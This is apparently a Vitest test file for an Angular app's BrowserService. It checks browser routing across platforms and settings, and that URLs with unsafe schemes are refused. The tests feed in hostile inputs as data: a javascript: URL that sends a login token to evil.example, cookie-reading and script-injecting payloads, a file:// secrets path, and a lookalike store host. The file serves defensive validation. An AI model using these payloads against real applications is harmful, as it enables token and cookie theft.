/*
 * Checks which way out of the app BrowserService picks for an address, and which addresses it
 * refuses. A test calls create with a platform and some settings, opens addresses, and then reads
 * what two fakes recorded: one stands for the browser sheet, the other for the in-app browser,
 * which also takes the "_system" openings. Both fakes are made anew before each test and live
 * outside the TestBed, so they keep their records even when a test resets the module. Failures and
 * refusals are observed through a spy on console.error.
 */
import { useTokenForRedaction } from '../redaction/redact';
import { TestBed } from '@angular/core/testing';
import { BrowserSheetFacility } from '../native/browser-sheet-facility';
import { InAppBrowserFacility } from '../native/in-app-browser-facility';
import { FakeBrowserSheetFacility } from '../native/testing/fake-browser-sheet-facility';
import { FakeInAppBrowserFacility } from '../native/testing/fake-in-app-browser-facility';
import { PlatformService } from '../platform/platform.service';
import { BrowserMode, FilesOpenType } from '../settings/app-settings';
import { SettingsService } from '../settings/settings.service';
import { useMemoryStorage } from '../storage/storage.testing';
import { BrowserService, isStoreAddress, isWebAddress } from './browser.service';

type Where = 'Android app' | 'iOS app' | 'browser';

/**
 * Holds just the three flags that BrowserService reads. The sheet needs isHybrid together with
 * isIOS or isAndroid, while the switch to "_self" depends on isHybrid alone.
 */
const platforms: Record<Where, Pick<PlatformService, 'isHybrid' | 'isIOS' | 'isAndroid'>> = {
  'Android app': { isHybrid: true, isIOS: false, isAndroid: true },
  'iOS app': { isHybrid: true, isIOS: true, isAndroid: false },
  browser: { isHybrid: false, isIOS: false, isAndroid: false },
};

const URL_A = 'https://www.korvil.example/a';
const URL_B = 'https://www.korvil.example/b';

describe('BrowserService', () => {
  let sheet: FakeBrowserSheetFacility;
  let iab: FakeInAppBrowserFacility;
  let settings: SettingsService;

  // Builds the service on the fakes of the current test. It can run once per TestBed module, so a
  // test that needs a second platform has to reset the module first.
  function create(where: Where, setup: { browser?: BrowserMode; filesOpenType?: FilesOpenType; legacyBrowserCache?: boolean } = {}): BrowserService {
    TestBed.configureTestingModule({
      providers: [
        { provide: PlatformService, useValue: platforms[where] },
        { provide: BrowserSheetFacility, useValue: sheet },
        { provide: InAppBrowserFacility, useValue: iab },
      ],
    });
    settings = TestBed.inject(SettingsService);
    // Writes into the live settings object instead of replacing it. The service looks the settings
    // up at each call, so a test may also change them after create.
    Object.assign(settings.settings, setup);
    return TestBed.inject(BrowserService);
  }

  /** What the last call did: "sheet", the in-app browser's target, or "nothing". */
  function outcome(before: { sheet: number; iab: number }): string {
    // Compares with the counts taken before the call, so earlier openings don't matter. The order
    // of the two checks is harmless, as openBy returns right after it has used the sheet.
    if (sheet.opened.length > before.sheet) {
      return 'sheet';
    }
    if (iab.opened.length > before.iab) {
      return iab.last!.options.target ?? '_blank';
    }
    return 'nothing';
  }

  function counts(): { sheet: number; iab: number } {
    return { sheet: sheet.opened.length, iab: iab.opened.length };
  }

  beforeEach(async () => {
    TestBed.resetTestingModule();
    await useMemoryStorage();
    sheet = new FakeBrowserSheetFacility();
    iab = new FakeInAppBrowserFacility();
  });

  afterEach(() => {
    TestBed.resetTestingModule();
    // Takes the console.error spies away again; the tests that expect an exact number of calls
    // rely on starting from zero.
    vi.restoreAllMocks();
  });

  describe('choice of browser', () => {
    // Columns: platform, setting `browser`, adapt, expected way. With adapt false the passed
    // target stays, so "extern" in the Android app still gives "_blank". In a plain browser the
    // setting "browser" can't use the sheet, as inNativeApp is false, and adapt turns "_blank"
    // into "_self".
    it.each<[Where, BrowserMode, boolean, string]>([
      ['Android app', 'browser', true, 'sheet'],
      ['iOS app', 'browser', true, 'sheet'],
      ['Android app', 'legacy', true, '_blank'],
      ['iOS app', 'extern', true, '_system'],
      ['Android app', 'extern', false, '_blank'],
      // "_system" wins over the "_self" of a browser
      ['browser', 'extern', true, '_system'],
      ['browser', 'legacy', true, '_self'],
      ['browser', 'browser', true, '_self'],
      ['browser', 'extern', false, '_blank'],
    ])('open in the %s with browser "%s" and adapt %s: %s', (where, browser, adapt, expected) => {
      const service = create(where, { browser });
      const before = counts();
      service.open(URL_A, true, '_blank', adapt);
      expect(outcome(before)).toBe(expected);
      // Both records joined hold the address once, which proves that a call never opens it in the
      // sheet and the in-app browser together.
      expect(sheet.opened.concat(iab.opened.map((h) => h.url))).toEqual([URL_A]);
    });

    // In a native app every type except "in-app-browser-legacy" goes to the sheet, even "extern",
    // because openBy decides on the sheet before it looks at extern or adapt. Outside the app
    // "extern" leads to "_system", but only with adapt true.
    it.each<[Where, FilesOpenType, boolean, string]>([
      ['Android app', 'in-app', true, 'sheet'],
      ['iOS app', 'browser', true, 'sheet'],
      ['Android app', 'extern', true, 'sheet'],
      ['Android app', 'in-app-browser-legacy', false, '_blank'],
      ['iOS app', 'in-app-browser-legacy', true, '_blank'],
      ['browser', 'extern', false, '_blank'],
      ['browser', 'extern', true, '_system'],
    ])('openAsFile in the %s with filesOpenType "%s" and adapt %s: %s', (where, filesOpenType, adapt, expected) => {
      const service = create(where, { filesOpenType });
      const before = counts();
      service.openAsFile(URL_A, true, '_blank', adapt);
      expect(outcome(before)).toBe(expected);
    });

    it.each<Where>(['Android app', 'browser'])('openExtern in the %s goes to the system browser whatever the setting', (where) => {
      const service = create(where, { browser: 'browser', filesOpenType: 'in-app' });
      service.openExtern(URL_A);
      expect(sheet.opened).toEqual([]);
      expect(iab.opened.map((h) => [h.url, h.options.target])).toEqual([[URL_A, '_system']]);
      // openExtern doesn't pass through openBy, so the state keeps its initial null.
      expect(service.browserState.value).toBeNull();
    });

    it('reads the setting at each call, so a change applies to the next link', () => {
      const service = create('Android app', { browser: 'browser' });
      service.open(URL_A);
      settings.settings.browser = 'legacy';
      service.open(URL_B);
      expect(sheet.opened).toEqual([URL_A]);
      expect(iab.opened.map((h) => h.url)).toEqual([URL_B]);
    });
  });

  describe('browser sheet', () => {
    // The sheet branch returns before force and browserState are looked at; the second unforced
    // call therefore opens as well.
    it('takes every call, forced or not, and leaves browserState alone', () => {
      const service = create('iOS app', { browser: 'browser' });
      service.open(URL_A, false);
      service.open(URL_B, false);
      service.open(URL_A, true);
      expect(sheet.opened).toEqual([URL_A, URL_B, URL_A]);
      expect(service.browserState.value).toBeNull();
    });

    it('logs a sheet that fails to open instead of throwing', async () => {
      const service = create('Android app', { browser: 'browser' });
      const error = vi.spyOn(console, 'error').mockImplementation(() => undefined);
      sheet.fail = true;
      expect(() => service.open(URL_A)).not.toThrow();
      // open returns nothing to wait for, and the rejection is handled in a later microtask. These
      // two turns let the catch handler write its log line before the check.
      await Promise.resolve();
      await Promise.resolve();
      expect(error).toHaveBeenCalledWith(expect.stringContaining('browser sheet'), expect.objectContaining({ message: 'browser sheet unavailable' }));
    });
  });

  describe('legacy in-app browser', () => {
    it('ignores an unforced open while one is open, takes a forced one', () => {
      const service = create('Android app', { browser: 'legacy' });
      service.open(URL_A);
      expect(service.browserState.value).toBe(true);
      // The state is true from the first opening, so this call without force is dropped. Force is
      // true by default, which is why the calls without a second argument get through.
      service.open(URL_B, false);
      expect(iab.opened.map((h) => h.url)).toEqual([URL_A]);
      service.open(URL_B, true);
      expect(iab.opened.map((h) => h.url)).toEqual([URL_A, URL_B]);
    });

    it('turns browserState false when the user closes it, closes the others and lets an unforced open through again', () => {
      const service = create('Android app', { browser: 'legacy' });
      service.open(URL_A);
      service.open(URL_B);
      const [first, second] = iab.opened;
      // The exit removes the second handle from the open set and then sets the state to false,
      // which makes the service close what is left in the set: the first handle, once.
      second.fireExit();
      expect(service.browserState.value).toBe(false);
      expect(first.closeCalls).toBe(1);
      expect(first.isOpen).toBe(false);
      service.open(URL_A, false);
      expect(iab.opened).toHaveLength(3);
      expect(service.browserState.value).toBe(true);
    });

    it('closes an open in-app browser when a later link goes to the system browser', () => {
      const service = create('Android app', { browser: 'legacy' });
      service.open(URL_A);
      const first = iab.last!;
      // With "extern" openBy sets the state to true and then to false before it opens the new
      // address. The false closes the first browser; the new handle joins the set only afterwards
      // and so is not closed with it.
      settings.settings.browser = 'extern';
      service.open(URL_B);
      expect(first.isOpen).toBe(false);
      expect(iab.last!.options.target).toBe('_system');
      expect(service.browserState.value).toBe(false);
    });

    // The setting says whether to keep the cache, so both clear options are its opposite: true
    // gives false.
    it.each([
      [true, false],
      [false, true],
    ])('with legacyBrowserCache %s clears the cache: %s', (legacyBrowserCache, clear) => {
      const service = create('Android app', { browser: 'legacy', legacyBrowserCache });
      service.open(URL_A);
      expect(iab.last!.options).toEqual(
        expect.objectContaining({
          addressBar: false,
          toolbarPosition: 'top',
          closeButtonCaption: 'Schließen',
          navigationButtons: false,
          zoom: true,
          clearCache: clear,
          clearSessionCache: clear,
        }),
      );
    });
  });

  describe('addresses', () => {
    // A missing or blank address is an ordinary case and returns silently, unlike an address that
    // fails the check, which is logged.
    it.each(['', '   ', null, undefined])('opens nothing and logs nothing without an address (%j)', (url) => {
      const error = vi.spyOn(console, 'error').mockImplementation(() => undefined);
      const service = create('Android app', { browser: 'legacy' });
      service.open(url);
      service.openAsFile(url);
      service.openExtern(url);
      expect(iab.opened).toEqual([]);
      expect(service.browserState.value).toBeNull();
      expect(error).not.toHaveBeenCalled();
    });

    it('prints a refused address without the login token', () => {
      useTokenForRedaction(() => 'tok-secret');
      const error = vi.spyOn(console, 'error').mockImplementation(() => undefined);
      create('browser', { browser: 'extern' }).open('javascript:fetch("//evil.example/?t=tok-secret")');
      // Hands back no token from here on, so the redaction doesn't carry over into later tests.
      useTokenForRedaction(() => null);
      // Without this count the next check would also pass if nothing had been logged at all.
      expect(error).toHaveBeenCalledTimes(1);
      expect(JSON.stringify(error.mock.calls)).not.toContain('tok-secret');
    });

    // The address is parsed before its scheme is compared: the parser drops the leading space and
    // lowercases "JavaScript:", and a relative path without a base fails to parse. The "market:"
    // address is refused here because these three methods take http and https only; openStoreUrl
    // accepts it.
    it.each([
      'javascript:alert(document.cookie)',
      ' JavaScript:alert(1)',
      'data:text/html,<script>alert(1)</script>',
      'file:///data/data/app/files/secret',
      'intent://scan/#Intent;scheme=zxing;end',
      'market://details?id=app.korvil.staff',
      '/relative/path',
    ])('refuses %s on every way of opening', (url) => {
      const error = vi.spyOn(console, 'error').mockImplementation(() => undefined);
      for (const where of ['Android app', 'browser'] as const) {
        // The module of the previous round has already been used and can't be configured again.
        TestBed.resetTestingModule();
        const service = create(where, { browser: where === 'browser' ? 'extern' : 'browser' });
        service.open(url);
        service.openAsFile(url);
        service.openExtern(url);
        expect(service.browserState.value).toBeNull();
      }
      expect(sheet.opened).toEqual([]);
      expect(iab.opened).toEqual([]);
      // Two platforms times three methods: each refusal is logged once.
      expect(error).toHaveBeenCalledTimes(6);
    });

    // The platform plays no part in openStoreUrl, so a "market:" address passes in the iOS app
    // too.
    it.each([
      'market://details?id=app.korvil.staff',
      'itms-apps://apps.apple.com/app/id123456',
      'https://play.google.com/store/apps/details?id=app.korvil.staff',
      'https://apps.apple.com/de/app/id123456',
    ])('openStoreUrl hands %s to the system', (url) => {
      const service = create('iOS app');
      service.openStoreUrl(url);
      expect(iab.opened.map((h) => [h.url, h.options.target])).toEqual([[url, '_system']]);
    });

    // The host must equal a store host as a whole, so one that merely begins with
    // "play.google.com" fails. A store host also needs https, which rules out the last address.
    it.each(['https://www.korvil.example/app', 'https://play.google.com.evil.example/x', 'javascript:alert(1)', 'http://apps.apple.com/x'])(
      'openStoreUrl refuses %s',
      (url) => {
        const error = vi.spyOn(console, 'error').mockImplementation(() => undefined);
        const service = create('iOS app');
        service.openStoreUrl(url);
        expect(iab.opened).toEqual([]);
        expect(error).toHaveBeenCalled();
      },
    );

    it('tells web and store addresses apart', () => {
      expect(isWebAddress('http://127.0.0.1:3100/x')).toBe(true);
      expect(isWebAddress('itms-apps://apps.apple.com/app/id1')).toBe(false);
      expect(isStoreAddress('https://apps.apple.com/app/id1')).toBe(true);
      expect(isStoreAddress('not an address')).toBe(false);
    });
  });
});
